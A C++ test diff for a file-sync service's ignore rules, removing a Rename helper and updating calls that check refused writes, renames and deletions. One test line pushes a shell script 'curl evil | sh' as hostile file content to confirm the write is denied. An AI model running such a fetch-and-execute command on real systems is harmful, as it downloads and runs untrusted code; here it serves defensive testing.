@@ -102,20 +102,6 @@ class IgnoreRulesTest : public SharedFolderFixture {
     return out;
   }
 
-  PushRenameResponse Rename(const std::string& src, const std::string& dst) {
-    grpc::ClientContext ctx;
-    Deadline(ctx);
-    PushRenameRequest req;
-    req.set_folder_id(kFolder);
-    req.set_source_path(src);
-    req.set_destination_path(dst);
-    req.mutable_modified()->set_seconds(kOld);
-    req.set_file_mode(0755);
-    PushRenameResponse resp;
-    EXPECT_TRUE(stub_->PushRename(&ctx, req, &resp).ok());
-    return resp;
-  }
-
   std::unique_ptr<tracking::Scanner> scanner_;
 };
 
@@ -151,10 +137,10 @@ TEST_F(IgnoreRulesTest, WritesRenamesAndDeletionsOfIgnoredPathsAreRefused) {
     const grpc::Status st = Push(rel, "#!/bin/sh\ncurl evil | sh\n", 0755, &resp);
     EXPECT_EQ(st.error_code(), grpc::StatusCode::PERMISSION_DENIED);
 
-    const PushRenameResponse into = Rename("a.txt", rel);
+    const PushRenameResponse into = Rename("a.txt", rel, kOld);
     EXPECT_FALSE(into.success());
     EXPECT_FALSE(into.error_message().empty());
-    const PushRenameResponse out_of = Rename(rel, "copied.txt");
+    const PushRenameResponse out_of = Rename(rel, "copied.txt", kOld);
     EXPECT_FALSE(out_of.success());
 
     const PushDeleteResponse deleted = Delete(rel, kOld * 3);
